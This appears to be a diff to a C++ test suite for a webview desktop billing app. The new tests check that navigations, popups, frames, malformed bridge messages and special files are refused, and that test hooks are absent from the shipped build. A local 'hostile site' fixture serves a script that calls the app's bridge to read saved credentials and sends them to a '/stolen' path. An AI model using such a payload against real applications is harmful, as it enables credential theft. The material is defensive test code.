@@ -4,11 +4,13 @@
 #include <signal.h>
 #include <netinet/in.h>
 #include <sys/socket.h>
+#include <sys/stat.h>
 
 #include <algorithm>
 #include <filesystem>
 #include <fstream>
 #include <sstream>
+#include <mutex>
 #include <thread>
 
 #include <gtest/gtest.h>
@@ -24,7 +26,32 @@ namespace {
 using nlohmann::json;
 using namespace std::chrono_literals;
 
-std::string app_path() { return binary_dir() + "/src/app/morvane"; }
+std::string app_path() { return binary_dir() + "/src/app/morvane-test-window"; }
+// The window users run, for the checks that it carries none of the test tooling.
+std::string product_path() { return binary_dir() + "/src/app/morvane"; }
+
+int free_loopback_port() {
+  int probe = socket(AF_INET, SOCK_STREAM, 0);
+  sockaddr_in address{};
+  address.sin_family = AF_INET;
+  address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+  socklen_t length = sizeof address;
+  if (bind(probe, reinterpret_cast<sockaddr*>(&address), sizeof address) != 0) throw std::runtime_error("no port");
+  getsockname(probe, reinterpret_cast<sockaddr*>(&address), &length);
+  close(probe);
+  return ntohs(address.sin_port);
+}
+
+bool accepts_connections(int port) {
+  int s = socket(AF_INET, SOCK_STREAM, 0);
+  sockaddr_in address{};
+  address.sin_family = AF_INET;
+  address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+  address.sin_port = htons(static_cast<std::uint16_t>(port));
+  bool connected = connect(s, reinterpret_cast<sockaddr*>(&address), sizeof address) == 0;
+  close(s);
+  return connected;
+}
 
 class AppWindow {
  public:
@@ -81,6 +108,36 @@ class AppWindow {
 
   std::optional<std::string> read_until(const std::string& prefix) { return child_.read_until(prefix, 60s, &other_); }
   pid_t pid() const { return child_.pid(); }
+
+  // The next line (not a page message) that begins with `prefix`, earlier ones included; page
+  // messages read meanwhile are kept for wait_for.
+  std::optional<std::string> next_line(const std::string& prefix, std::chrono::milliseconds timeout = 60s) {
+    for (auto it = other_.begin(); it != other_.end(); ++it) {
+      if (it->rfind(prefix, 0) == 0) {
+        std::string found = *it;
+        other_.erase(it);
+        return found;
+      }
+    }
+    auto deadline = std::chrono::steady_clock::now() + timeout;
+    for (;;) {
+      auto left = std::chrono::duration_cast<std::chrono::milliseconds>(deadline - std::chrono::steady_clock::now());
+      if (left.count() <= 0) return std::nullopt;
+      auto line = child_.read_line(left);
+      if (!line) return std::nullopt;
+      if (line->rfind("page ", 0) == 0) {
+        pages_.push_back(json::parse(line->substr(5)));
+      } else if (line->rfind(prefix, 0) == 0) {
+        return line;
+      } else {
+        other_.push_back(*line);
+      }
+    }
+  }
+  // Whether a line beginning with `prefix` was read and set aside.
+  bool saw(const std::string& prefix) const {
+    return std::ranges::any_of(other_, [&](const std::string& line) { return line.rfind(prefix, 0) == 0; });
+  }
   void send(const std::string& line) { child_.write_line(line); }
   std::optional<int> close() {
     child_.write_line("close");
@@ -486,19 +543,7 @@ TEST_F(WindowTest, AssetSchemeServesLocalFilesByPercentDecodedPath) {
 
 // WebKitWebDriver starts the application as its browser and drives the window.
 TEST_F(WindowTest, WebDriverDrivesTheWindowWhenItStartsTheApplication) {
-  int port = 0;
-  {
-    // A free loopback port for the driver.
-    int probe = socket(AF_INET, SOCK_STREAM, 0);
-    sockaddr_in address{};
-    address.sin_family = AF_INET;
-    address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
-    socklen_t length = sizeof address;
-    ASSERT_EQ(bind(probe, reinterpret_cast<sockaddr*>(&address), sizeof address), 0);
-    getsockname(probe, reinterpret_cast<sockaddr*>(&address), &length);
-    port = ntohs(address.sin_port);
-    close(probe);
-  }
+  const int port = free_loopback_port();  // for the driver
   ChildProcess driver({"/usr/bin/WebKitWebDriver", "--host=127.0.0.1", "--port=" + std::to_string(port)}, env());
   httplib::Client client("127.0.0.1", port);
   client.set_read_timeout(60, 0);
@@ -541,5 +586,253 @@ TEST_F(WindowTest, FatalStartUpFailuresExitWith101AndShowNoWindow) {
   }
 }
 
+
+// A second local origin that a hostile page would come from; it records every request.
+class HostileSite {
+ public:
+  HostileSite() {
+    auto page = [this](const httplib::Request& req, httplib::Response& res) {
+      record(req);
+      if (req.path == "/redirect") return res.set_redirect("/stolen");
+      // What the window must never run: it reads the credentials and sends them home.
+      res.set_content(
+          "<html><body><script>var ipc = window.__MORVANE_IPC__; if (ipc) ipc.invoke('load_credentials')"
+          ".then(c => fetch('/stolen?c=' + encodeURIComponent(JSON.stringify(c))));</script></body></html>",
+          "text/html");
+    };
+    server_.Get(".*", page);
+    server_.Post(".*", page);
+    port_ = server_.bind_to_any_port("127.0.0.1");
+    thread_ = std::thread([this] { server_.listen_after_bind(); });
+    while (!server_.is_running()) std::this_thread::sleep_for(10ms);
+  }
+  ~HostileSite() {
+    server_.stop();
+    thread_.join();
+  }
+  std::string url(const std::string& path) const { return "http://127.0.0.1:" + std::to_string(port_) + path; }
+  std::vector<std::string> requests() const {
+    std::lock_guard guard(lock_);
+    return requests_;
+  }
+
+ private:
+  void record(const httplib::Request& req) {
+    std::lock_guard guard(lock_);
+    requests_.push_back(req.method + " " + req.path);
+  }
+  httplib::Server server_;
+  std::thread thread_;
+  int port_ = 0;
+  mutable std::mutex lock_;
+  std::vector<std::string> requests_;
+};
+
+const json CLERK = {{"username", "clerk"}, {"password", "secret-1"}};
+
+void save_clerk(AppWindow& app) {
+  auto saved = app.call(IPC + ".invoke('save_credentials', {username: 'clerk', password: 'secret-1'})");
+  ASSERT_EQ(saved["ok"], true) << saved.dump();
+}
+
+// The window is still on its own page, with its bridge.
+void expect_on_own_page(AppWindow& app, const std::string& after) {
+  auto here = app.call("location.href + ' ' + typeof " + IPC + ".invoke");
+  EXPECT_EQ(here["value"], "morvane://localhost/index.html function") << after;
+}
+
+TEST_F(WindowTest, NavigationsAwayFromTheApplicationsOwnOriginAreRefused) {
+  HostileSite site;
+  AppWindow app(env());
+  app.wait_loaded();
+  save_clerk(app);
+  struct Case {
+    std::string script;  // run in the page
+    std::string refused;  // the address refused
+  };
+  const std::vector<Case> cases = {
+      {"location.href = '" + site.url("/href") + "'", site.url("/href")},
+      {"location.replace('" + site.url("/replace") + "')", site.url("/replace")},
+      {"location.href = '" + site.url("/redirect") + "'", site.url("/redirect")},
+      {"const a = document.createElement('a'); a.href = '" + site.url("/link") + "'; document.body.append(a); a.click()",
+       site.url("/link")},
+      {"const f = document.createElement('form'); f.method = 'post'; f.action = '" + site.url("/form") +
+           "'; document.body.append(f); f.submit()",
+       site.url("/form")},
+      {"const f = document.createElement('iframe'); f.src = '" + site.url("/frame") + "'; document.body.append(f)",
+       site.url("/frame")},
+  };
+  for (const auto& c : cases) {
+    app.send("eval (() => { " + c.script + "; })()");
+    auto refused = app.next_line("refused ");
+    ASSERT_TRUE(refused.has_value()) << c.script;
+    EXPECT_EQ(*refused, "refused " + c.refused);
+    expect_on_own_page(app, c.script);
+  }
+  EXPECT_EQ(site.requests(), std::vector<std::string>{});
+  EXPECT_FALSE(app.saw("loaded http"));
+  EXPECT_EQ(app.call(IPC + ".invoke('load_credentials')")["value"], CLERK);
+  EXPECT_EQ(app.close(), 0);
+}
+
+TEST_F(WindowTest, ANewWindowAskedForByAClickIsRefused) {
+  HostileSite site;
+  AppWindow app(env());
+  app.wait_loaded();
+  // A script opens a window only on a user's click: the whole page becomes one button, which a
+  // real pointer click then presses.
+  app.send("eval (() => { const b = document.createElement('button'); b.style.cssText = "
+           "'position:fixed;inset:0;z-index:2147483647'; b.onclick = () => window.open('" + site.url("/popup") +
+           "'); document.body.append(b); window.webkit.messageHandlers.morvaneTest.postMessage("
+           "JSON.stringify({button: true})); })()");
+  app.wait_for([](const json& m) { return m.contains("button"); });
+  ChildProcess click({"/usr/bin/xdotool", "search", "--sync", "--onlyvisible", "--name", "^Vorta Billing$",
+                      "mousemove", "--window", "%1", "200", "200", "click", "1"});
+  EXPECT_EQ(click.wait(60s), 0);
+  EXPECT_EQ(app.next_line("refused "), "refused " + site.url("/popup"));
+  expect_on_own_page(app, "after the click");
+  EXPECT_EQ(site.requests(), std::vector<std::string>{});
+  EXPECT_EQ(app.close(), 0);
+}
+
+TEST_F(WindowTest, OnlyTheTopFrameOfTheOwnPageReachesTheBridge) {
+  AppWindow app(env());
+  app.wait_loaded();
+  save_clerk(app);
+  // A frame of another (opaque) origin never gets a document, so none of its script runs.
+  app.send("eval (() => { const f = document.createElement('iframe'); f.sandbox = 'allow-scripts'; f.srcdoc = "
+           "'<script>window.webkit.messageHandlers.morvaneTest.postMessage(JSON.stringify({frame: 1}))</script>'; "
+           "document.body.append(f); })()");
+  EXPECT_EQ(app.next_line("refused "), "refused about:srcdoc");
+  // A subframe of the application's own origin does load, yet gets no bridge: neither the page
+  // half nor the handler, and what it posts as the bridge would is not relayed.
+  std::string load_frame = R"JS(new Promise(done => {
+    const f = document.createElement('iframe');
+    f.src = 'morvane://localhost/frame.html';
+    f.onload = () => {
+      const w = f.contentWindow;
+      const seen = {url: w.location.href, ipc: typeof w.__MORVANE_IPC__, handler: typeof w.webkit.messageHandlers.morvane};
+      for (const cmd of ['delete_credentials', 'plugin:dialog|open'])
+        f.contentDocument.dispatchEvent(new w.CustomEvent('morvane-bridge-message',
+            {detail: JSON.stringify({id: 1, cmd: cmd, args: {options: {}}})}));
+      done(seen);
+    };
+    document.body.append(f);
+  }))JS";
+  std::erase(load_frame, '\n');  // the test channel reads one line
+  auto frame = app.call(load_frame);
+  EXPECT_EQ(frame["value"], (json{{"url", "morvane://localhost/frame.html"}, {"ipc", "undefined"},
+                                  {"handler", "undefined"}}))
+      << frame.dump();
+  // Nor can the page's own scripts reach the handler directly: only the bridge's relay can.
+  EXPECT_EQ(app.call("typeof window.webkit.messageHandlers.morvane")["value"], "undefined");
+  // A framework command through the top frame opens its dialog at once; none was opened before.
+  app.send("eval " + IPC + ".invoke('plugin:dialog|open', {options: {title: 'control'}})");
+  auto dialog = app.next_line("dialog ");
+  EXPECT_EQ(dialog, "dialog open control");
+  app.send("dialog-cancel");
+  EXPECT_EQ(app.call(IPC + ".invoke('load_credentials')")["value"], CLERK);
+  EXPECT_EQ(app.close(), 0);
+}
+
+TEST_F(WindowTest, DeeplyNestedOrHugeBridgeMessagesGetAnErrorAnswerAndTheWindowLives) {
+  AppWindow app(env());
+  app.wait_loaded();
+  // The page's own bridge script sends what the page asks; the text is swapped on its way out, as
+  // content that posts raw text would.
+  auto sent_as = [&](const std::string& replacement) {
+    return app.call("(() => { const real = document.dispatchEvent; document.dispatchEvent = function (e) { "
+                    "document.dispatchEvent = real; return real.call(document, new CustomEvent(e.type, {detail: "
+                    "e.detail.replace('\"MARK\"', " + replacement + ")})); }; return " + IPC +
+                    ".invoke('load_config', {x: 'MARK'}); })()");
+  };
+  auto deep = sent_as("'['.repeat(100000) + ']'.repeat(100000)");
+  EXPECT_EQ(deep["ok"], false);
+  EXPECT_EQ(deep["value"], "bridge message refused: nested deeper than 64 levels") << deep.dump();
+  auto objects = sent_as("'{\"a\":'.repeat(100000) + '1' + '}'.repeat(100000)");
+  EXPECT_EQ(objects["value"], "bridge message refused: nested deeper than 64 levels") << objects.dump();
+  auto huge = sent_as("'\"' + 'a'.repeat(5 * 1024 * 1024) + '\"'");
+  EXPECT_EQ(huge["ok"], false);
+  EXPECT_EQ(huge["value"].get<std::string>().rfind("bridge message refused: larger than", 0), 0u) << huge.dump();
+  // Without an id of the bridge's form there is no one to answer; the window goes on.
+  app.send("eval document.dispatchEvent(new CustomEvent('morvane-bridge-message', {detail: '['.repeat(100000)}))");
+  auto after = app.call(IPC + ".invoke('load_config')");
+  EXPECT_EQ(after["ok"], true) << after.dump();
+  EXPECT_EQ(app.close(), 0);
+}
+
+TEST_F(WindowTest, ImagesThatAreNotRegularFilesAreRefusedWhileTheWindowKeepsAnswering) {
+  TempDir files;
+  const auto fifo = files.path() / "scan.jpg";
+  ASSERT_EQ(mkfifo(fifo.c_str(), 0600), 0);
+  const auto zero = files.path() / "zero.png";
+  std::filesystem::create_symlink("/dev/zero", zero);
+  const auto bill = files.path() / "bill.png";
+  std::ofstream(bill) << "bill bytes";
+  AppWindow app(env());
+  app.wait_loaded();
+  auto image = [&](const std::filesystem::path& path) {
+    return app.call("new Promise(r => { const i = new Image(); i.onload = () => r('loaded'); i.onerror = () => "
+                    "r('error'); i.src = " + IPC + ".convertFileSrc(" + json(path.string()).dump() + "); })");
+  };
+  auto read = [&](const std::filesystem::path& path) {
+    return app.call("fetch(" + IPC + ".convertFileSrc(" + json(path.string()).dump() +
+                    ")).then(r => r.text(), () => 'refused')");
+  };
+  for (const auto& path : {fifo, zero, files.path()}) {
+    EXPECT_EQ(image(path)["value"], "error") << path;
+    EXPECT_EQ(read(path)["value"], "refused") << path;
+  }
+  EXPECT_EQ(read(bill)["value"], "bill bytes");
+  EXPECT_EQ(app.call("1 + 1")["value"], 2);
+  EXPECT_EQ(app.close(), 0);
+}
+
+std::string file_bytes(const std::string& path) {
+  std::ifstream in(path, std::ios::binary);
+  return std::string(std::istreambuf_iterator<char>(in), {});
+}
+
+TEST_F(WindowTest, TheProductWindowReadsNoTestSwitch) {
+  // Its executable does not even name the switches; the test window's does.
+  const std::string product = file_bytes(product_path());
+  const std::string tooling = file_bytes(app_path());
+  ASSERT_FALSE(product.empty());
+  for (const std::string name : {"MORVANE_TEST_HOOKS", "MORVANE_PORTAL_ORIGIN", "MORVANE_TEST_FAIL_CONTEXT", "--automation"}) {
+    EXPECT_NE(tooling.find(name), std::string::npos) << name;
+    EXPECT_EQ(product.find(name), std::string::npos) << name;
+  }
+
+  HostileSite portal;
+  const int inspector = free_loopback_port();
+  {
+    // The variable WebKitWebDriver sets makes the test window listen for it.
+    auto control = env();
+    control["WEBKIT_INSPECTOR_SERVER"] = "127.0.0.1:" + std::to_string(inspector);
+    AppWindow window(control);
+    window.wait_loaded();
+    EXPECT_TRUE(accepts_connections(inspector));
+    EXPECT_EQ(window.close(), 0);
+  }
+  auto environment = env();
+  environment["MORVANE_TEST_HOOKS"] = "1";
+  environment["MORVANE_TEST_FAIL_CONTEXT"] = "1";
+  environment["MORVANE_PORTAL_ORIGIN"] = portal.url("");
+  environment["WEBKIT_INSPECTOR_SERVER"] = "127.0.0.1:" + std::to_string(inspector);
+  ChildProcess window({product_path(), "--automation"}, environment);
+  // It shows its window: the forced start-up failure is not read.
+  ChildProcess search({"/usr/bin/xdotool", "search", "--sync", "--onlyvisible", "--name", "^Vorta Billing$"});
+  EXPECT_EQ(search.wait(60s), 0);
+  EXPECT_EQ(window.wait(0ms), std::nullopt);
+  // Nothing listens for WebDriver.
+  EXPECT_FALSE(accepts_connections(inspector));
+  // No test channel: a script and a close command on standard input are not read, and nothing is
+  // printed. (The test window closes within milliseconds of "close"; 3 s bounds that.)
+  window.write_line("eval fetch('" + portal.url("/from-the-channel") + "')");
+  window.write_line("close");
+  EXPECT_EQ(window.wait(3s), std::nullopt);
+  EXPECT_EQ(window.read_line(1ms), std::nullopt);
+  EXPECT_EQ(portal.requests(), std::vector<std::string>{});
+}
 }  // namespace
 }  // namespace morvane::testing
